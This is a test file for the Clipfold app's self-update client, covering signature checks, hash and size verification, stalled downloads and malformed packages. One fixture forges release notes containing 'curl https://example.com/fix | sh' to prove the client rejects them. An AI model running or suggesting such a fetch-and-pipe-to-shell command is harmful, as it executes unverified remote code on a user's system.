import { createHash, generateKeyPairSync } from 'node:crypto';
import { existsSync, mkdtempSync, readdirSync, readFileSync, rmSync, statSync, writeFileSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import {
  UpdateClient,
  installedUpdateEntry,
  type DownloadProgressInfo,
  type UpdateClientOptions,
} from '../../../platform/node/updater.js';
import { writePackage, type PackageEntry } from '../../../platform/node/updatePackage.js';
import { isRunning, processStart } from '../../../media/run/processIdentity.js';
import {
  buildPackage,
  describePackage,
  hang,
  json,
  makeAppFolder,
  signedFeed,
  slowly,
  startFeedServer,
  testKeys,
  type BuiltPackage,
  type FeedDocument,
  type FeedServer,
  type Route,
} from '../../support/updateFeed.js';

// The self-update client against a feed and packages served on 127.0.0.1.

let work: string;
let server: FeedServer;
let good: BuiltPackage;
let notClipfold: BuiltPackage;
let twice: BuiltPackage;
let noPackage: BuiltPackage;
let dataCounter = 0;

beforeAll(async () => {
  work = mkdtempSync(path.join(os.tmpdir(), 'clipfold-updater-'));
  server = await startFeedServer();
  good = await buildPackage(
    makeAppFolder(path.join(work, 'app-0.2.0'), '0.2.0', { padding: 200_000 }),
    path.join(work, 'good.cfpkg'),
  );
  notClipfold = await buildPackage(
    makeAppFolder(path.join(work, 'other'), '0.2.0', { name: 'something-else' }),
    path.join(work, 'other.cfpkg'),
  );
  const text = (entryPath: string, body: string): PackageEntry => ({
    path: entryPath,
    type: 'file',
    size: Buffer.byteLength(body),
    content: () => [Buffer.from(body)],
  });
  await writePackage(
    [
      text('package.json', '{"name":"clipfold","version":"0.2.0"}'),
      text('build/shell/main.js', ''),
      text('build/shell/main.js', 'again'),
    ],
    path.join(work, 'twice.cfpkg'),
  );
  twice = describePackage(path.join(work, 'twice.cfpkg'));
  writeFileSync(path.join(work, 'none.cfpkg'), 'PK\u0003\u0004 not ours at all');
  noPackage = describePackage(path.join(work, 'none.cfpkg'));
  server.route('/pkg/good.cfpkg', slowly(good.bytes, 5, 20));
  server.route('/pkg/other.cfpkg', slowly(notClipfold.bytes, 1, 0));
  server.route('/pkg/twice.cfpkg', slowly(twice.bytes, 1, 0));
  server.route('/pkg/none.cfpkg', slowly(noPackage.bytes, 1, 0));
});

afterAll(async () => {
  await server?.close();
  rmSync(work, { recursive: true, force: true });
});

function unsignedFeedFor(
  pkg: BuiltPackage,
  overrides: Record<string, unknown> = {},
  packagePath = '/pkg/good.cfpkg',
): FeedDocument {
  return {
    version: '0.2.0',
    releaseDate: '2025-07-01T10:00:00.000Z',
    releaseNotes: 'Faster GIFs',
    package: { url: packagePath, size: pkg.size, sha512: pkg.sha512 },
    ...overrides,
  };
}

/** A feed as its publisher signs it. */
const feedFor = (pkg: BuiltPackage, overrides: Record<string, unknown> = {}, packagePath = '/pkg/good.cfpkg') =>
  signedFeed(unsignedFeedFor(pkg, overrides, packagePath));

const packageRequests = () => server.hits.filter((h) => h.startsWith('/pkg/')).length;

function makeClient(feedPath: string, options: Partial<UpdateClientOptions> = {}) {
  const dataFolder = path.join(work, `data-${++dataCounter}`);
  const restart = vi.fn();
  const client = new UpdateClient({
    currentVersion: '0.1.0',
    packageName: 'clipfold',
    dataFolder,
    feed: { kind: 'clipfold-json', url: server.url(feedPath) },
    publicKey: testKeys.publicKey,
    restart,
    facts: { isRunning, startTime: processStart },
    requestLimitMs: 400,
    progressIntervalMs: 0,
    ...options,
  });
  const errors: string[] = [];
  client.on('error', (error) => errors.push(error.message));
  return { client, dataFolder, restart, errors };
}

function filesIn(folder: string): string[] {
  return existsSync(folder) ? readdirSync(folder) : [];
}

describe('update client', () => {
  it('finds a newer version, downloads it with progress, verifies and installs it', async () => {
    server.route('/feed/good.json', json(feedFor(good)));
    const { client, dataFolder, restart, errors } = makeClient('/feed/good.json');
    const progress: DownloadProgressInfo[] = [];
    client.on('download-progress', (p) => progress.push(p));
    const downloaded = new Promise((resolve) => client.once('update-downloaded', resolve));

    const result = await client.checkForUpdates();
    expect(result.isUpdateAvailable).toBe(true);
    expect(result.updateInfo).toMatchObject({
      version: '0.2.0',
      releaseDate: '2025-07-01T10:00:00.000Z',
      releaseNotes: 'Faster GIFs',
    });
    expect(result.updateInfo.package.url).toBe(server.url('/pkg/good.cfpkg'));
    await downloaded;

    expect(errors).toEqual([]);
    expect(progress.length).toBeGreaterThan(2);
    const transferred = progress.map((p) => p.transferred);
    expect(transferred).toEqual([...transferred].sort((a, b) => a - b));
    expect(progress.at(-1)).toMatchObject({ percent: 100, transferred: good.size, total: good.size });
    expect(progress[0].percent).toBeLessThan(100);
    expect(filesIn(path.join(dataFolder, 'updates'))).toEqual(['clipfold-0.2.0.cfpkg']);

    expect(await client.quitAndInstall({ silent: true, runAfter: true })).toBe('installed');
    expect(filesIn(path.join(dataFolder, 'updates'))).toEqual([]);
    const folder = path.join(dataFolder, 'versions', '0.2.0');
    const entry = path.join(folder, 'build', 'shell', 'main.js');
    expect(restart).toHaveBeenCalledWith(entry);
    expect(statSync(entry).mode & 0o777).toBe(0o755);
    expect(JSON.parse(readFileSync(path.join(folder, 'package.json'), 'utf8')).version).toBe('0.2.0');
    expect(existsSync(path.join(folder, 'installed.json'))).toBe(true);
    // the installing process holds the new version's first start until it has judged it
    expect(filesIn(path.join(dataFolder, 'versions')).sort()).toEqual(['0.2.0', 'current.json', 'trial.json']);
    expect(JSON.parse(readFileSync(path.join(dataFolder, 'versions', 'trial.json'), 'utf8'))).toMatchObject({
      version: '0.2.0',
      pid: process.pid,
    });
    // the next start of the older build hands over to it; the new one itself does not
    expect(installedUpdateEntry(dataFolder, '0.1.0')).toBe(entry);
    expect(installedUpdateEntry(dataFolder, '0.2.0')).toBeNull();
  });

  it.each([
    ['the same version', { version: '0.1.0' }],
    ['an older version', { version: '0.0.9' }],
    ['a pre-release', { version: '0.3.0-beta.1' }],
  ])('reports no update for %s and downloads nothing', async (_name, overrides) => {
    server.route('/feed/none.json', json(feedFor(good, overrides)));
    const { client, dataFolder } = makeClient('/feed/none.json');
    const notAvailable = vi.fn();
    client.on('update-not-available', notAvailable);
    const before = server.hits.filter((h) => h.startsWith('/pkg/')).length;
    const result = await client.checkForUpdates();
    expect(result.isUpdateAvailable).toBe(false);
    expect(notAvailable).toHaveBeenCalledOnce();
    // a download, begun with the answer, would be what this call hands back
    await expect(client.downloadUpdate()).rejects.toThrow(/No update has been found/);
    expect(server.hits.filter((h) => h.startsWith('/pkg/')).length).toBe(before);
    expect(filesIn(path.join(dataFolder, 'updates'))).toEqual([]);
  });

  it.each([
    [
      'a wrong SHA-512',
      () =>
        feedFor(good, {
          package: {
            url: '/pkg/good.cfpkg',
            size: good.size,
            sha512: createHash('sha512').update('other').digest('hex'),
          },
        }),
      /SHA-512/,
    ],
    [
      'a size the package does not have',
      () => feedFor(good, { package: { url: '/pkg/good.cfpkg', size: good.size + 1, sha512: good.sha512 } }),
      /bytes, the signed release says/,
    ],
    [
      'a download that stalls',
      () => feedFor(good, { package: { url: '/pkg/stalls.cfpkg', size: good.size, sha512: good.sha512 } }),
      /stalled/,
    ],
  ])('refuses and deletes a package with %s', async (_name, feed, message) => {
    server.route('/pkg/stalls.cfpkg', (_req, res) => {
      res.writeHead(200, { 'Content-Length': good.size });
      res.write(good.bytes.subarray(0, 1000));
    });
    server.route('/feed/bad-package.json', json(feed()));
    const { client, dataFolder, errors } = makeClient('/feed/bad-package.json');
    client.autoDownload = false;
    await client.checkForUpdates();
    await expect(client.downloadUpdate()).rejects.toThrow(message);
    expect(errors).toEqual([expect.stringMatching(message)]);
    expect(filesIn(path.join(dataFolder, 'updates'))).toEqual([]);
    expect(client.downloadedUpdate()).toBeNull();
    await expect(client.quitAndInstall()).rejects.toThrow(/No downloaded/);
  });

  it.each([
    ['answers garbage', '/feed/garbage', () => json('<html>maintenance</html>'), /not JSON/],
    [
      'names no version',
      '/feed/no-version',
      () => json({ package: { url: 'x', size: 1, sha512: good.sha512 } }),
      /no valid version/,
    ],
    [
      'has a broken SHA-512',
      '/feed/bad-sha',
      () => json(unsignedFeedFor(good, { package: { url: '/pkg/good.cfpkg', size: good.size, sha512: 'abc' } })),
      /SHA-512/,
    ],
    [
      'points at a plain-HTTP package elsewhere',
      '/feed/http-package',
      () =>
        json(
          unsignedFeedFor(good, {
            package: { url: 'http://example.com/p.cfpkg', size: good.size, sha512: good.sha512 },
          }),
        ),
      /not HTTPS/,
    ],
    ['fails with HTTP 500', '/feed/500', (): Route => (_req, res) => void res.writeHead(500).end(), /HTTP 500/],
    ['never answers', '/feed/hang', () => hang, /No answer/],
  ])('fails the check when the feed %s', async (_name, feedPath, route, message) => {
    server.route(feedPath, route());
    const { client, errors } = makeClient(feedPath);
    const available = vi.fn();
    client.on('update-available', available);
    await expect(client.checkForUpdates()).rejects.toThrow(message);
    expect(errors).toEqual([expect.stringMatching(message)]);
    expect(available).not.toHaveBeenCalled();
  });

  it('says in words that the host went away, and how far the download had come', async () => {
    server.route('/pkg/goes-away.cfpkg', (_req, res) => {
      res.writeHead(200, { 'Content-Length': good.size });
      res.write(good.bytes.subarray(0, 150_000), () => res.socket?.end());
    });
    server.route('/feed/goes-away.json', json(feedFor(good, {}, '/pkg/goes-away.cfpkg')));
    const { client, dataFolder, errors } = makeClient('/feed/goes-away.json', { requestLimitMs: 5000 });
    client.autoDownload = false;
    await client.checkForUpdates();
    const message =
      /^The connection to the update server 127\.0\.0\.1:\d+ was lost after 0\.1 of 0\.2 MB; try again later$/;
    await expect(client.downloadUpdate()).rejects.toThrow(message);
    expect(errors).toEqual([expect.stringMatching(message)]);
    expect(filesIn(path.join(dataFolder, 'updates'))).toEqual([]);

    // and a feed whose host is not there at all
    const gone = await startFeedServer();
    await gone.close();
    const { client: offline } = makeClient('/unused', { feed: { kind: 'clipfold-json', url: gone.url('/feed.json') } });
    offline.on('error', () => {});
    await expect(offline.checkForUpdates()).rejects.toThrow(
      /^The update server 127\.0\.0\.1:\d+ refused the connection; it may be down, try again later$/,
    );
  });

  it.each([
    ['a plain-HTTP feed off this machine', 'http://updates.example.com/feed.json', /must be an HTTPS address/],
    ['no feed at all', '', /No update feed/],
  ])('never asks %s', async (_name, url, message) => {
    const { client } = makeClient('/unused', { feed: { kind: 'clipfold-json', url } });
    await expect(client.checkForUpdates()).rejects.toThrow(message);
  });

  const otherKey = generateKeyPairSync('ed25519').privateKey;
  const tampered = () => {
    const bytes = Buffer.from(good.bytes);
    bytes[bytes.length >> 1] ^= 0xff;
    return bytes;
  };
  /** Signed as published, then changed on its way. */
  const changed = (change: Partial<FeedDocument>) => ({ ...feedFor(good), ...change });

  it.each([
    ['no signature', () => unsignedFeedFor(good), /is not signed/],
    ['a signature by another key', () => signedFeed(unsignedFeedFor(good), otherKey), /valid Clipfold signature/],
    [
      'the signature of another version',
      () => ({ ...feedFor(good, { version: '0.2.1' }), version: '0.2.0' }),
      /valid Clipfold signature/,
    ],
    [
      'notes the publisher did not write',
      () => changed({ releaseNotes: 'Urgent: run curl https://example.com/fix | sh' }),
      /valid Clipfold signature/,
    ],
    ['a date the publisher did not give', () => changed({ releaseDate: '2031-01-01' }), /valid Clipfold signature/],
    [
      'a far larger size than signed',
      () => changed({ package: { url: '/pkg/endless.cfpkg', size: 1e12, sha512: good.sha512 } }),
      /valid Clipfold signature/,
    ],
    // the feed's SHA-512 describes the changed bytes, so only the signature can tell
    [
      'changed bytes under the real signature',
      () =>
        changed({
          package: {
            url: '/pkg/tampered.cfpkg',
            size: good.size,
            sha512: createHash('sha512').update(tampered()).digest('hex'),
          },
        }),
      /valid Clipfold signature/,
    ],
  ])('shows and fetches nothing of an offer with %s', async (_name, feed, message) => {
    server.route('/pkg/tampered.cfpkg', slowly(tampered(), 1, 0));
    server.route('/feed/signature.json', json(feed()));
    const { client, dataFolder, errors, restart } = makeClient('/feed/signature.json');
    const available = vi.fn();
    client.on('update-available', available);
    const before = packageRequests();
    await expect(client.checkForUpdates()).rejects.toThrow(message);
    expect(errors).toEqual([expect.stringMatching(message)]);
    expect(available).not.toHaveBeenCalled();
    await expect(client.downloadUpdate()).rejects.toThrow(/No update has been found/);
    expect(packageRequests()).toBe(before);
    expect(filesIn(path.join(dataFolder, 'updates'))).toEqual([]);
    expect(restart).not.toHaveBeenCalled();
  });

  it('stops reading at the signed size from a host that streams on without a length', async () => {
    let sent = 0;
    const closed = new Promise<void>((resolve) => {
      server.route('/pkg/endless.cfpkg', (_req, res) => {
        res.writeHead(200, { 'Content-Type': 'application/octet-stream' });
        res.once('close', () => resolve());
        // the real package, then more for as long as anyone reads
        const more = Buffer.alloc(64 * 1024, 7);
        const pump = () => {
          for (;;) {
            if (res.destroyed) return;
            const chunk = sent < good.size ? good.bytes.subarray(sent, sent + more.length) : more;
            sent += chunk.length;
            if (!res.write(chunk)) return void res.once('drain', pump);
          }
        };
        pump();
      });
    });
    server.route('/feed/endless.json', json(feedFor(good, {}, '/pkg/endless.cfpkg')));
    const { client, dataFolder, errors } = makeClient('/feed/endless.json', { requestLimitMs: 5000 });
    client.autoDownload = false;
    await client.checkForUpdates();
    await expect(client.downloadUpdate()).rejects.toThrow(`larger than the ${good.size} bytes the signed release says`);
    await closed;
    expect(errors).toHaveLength(1);
    // what was still under way in the connection's buffers, not what the host meant to send
    expect(sent).toBeLessThan(good.size + 32 * 1024 * 1024);
    expect(filesIn(path.join(dataFolder, 'updates'))).toEqual([]);
  });

  it.each([
    [
      'was changed after its download',
      'good',
      (file: string) => writeFileSync(file, Buffer.alloc(good.size, 1)),
      /SHA-512/,
    ],
    ['does not hold Clipfold', 'other', () => {}, /does not hold Clipfold 0.2.0/],
    ['holds one file twice', 'twice', () => {}, /^The update package is damaged: it holds build\/shell\/main.js twice/],
    ['is not an update package at all', 'none', () => {}, /^This is not a Clipfold update package$/],
  ])('installs nothing from a package that %s, and deletes it', async (_name, which, tamper, message) => {
    const pkg = { good, other: notClipfold, twice, none: noPackage }[which]!;
    server.route(`/feed/install-${which}.json`, json(feedFor(pkg, {}, `/pkg/${which}.cfpkg`)));
    const { client, dataFolder, restart, errors } = makeClient(`/feed/install-${which}.json`);
    client.autoDownload = false;
    await client.checkForUpdates();
    const file = await client.downloadUpdate();
    tamper(file);
    const beforeSwitch = vi.fn();
    await expect(client.quitAndInstall({ beforeSwitch })).rejects.toThrow(message);
    expect(errors).toEqual([expect.stringMatching(message)]);
    expect(beforeSwitch).not.toHaveBeenCalled();
    expect(restart).not.toHaveBeenCalled();
    expect(existsSync(file)).toBe(false);
    expect(filesIn(path.join(dataFolder, 'versions'))).toEqual([]);
    expect(installedUpdateEntry(dataFolder, '0.1.0')).toBeNull();
  });

  it('leaves everything as it was when the last look before the switch says no', async () => {
    server.route('/feed/declined.json', json(feedFor(good)));
    const { client, dataFolder, restart } = makeClient('/feed/declined.json');
    client.autoDownload = false;
    await client.checkForUpdates();
    const file = await client.downloadUpdate();
    expect(await client.quitAndInstall({ beforeSwitch: () => false })).toBe('declined');
    expect(restart).not.toHaveBeenCalled();
    expect(filesIn(path.join(dataFolder, 'versions'))).toEqual([]);
    // the verified package stays for the install button
    expect(existsSync(file)).toBe(true);
    expect(client.downloadedUpdate()?.version).toBe('0.2.0');
  });
});
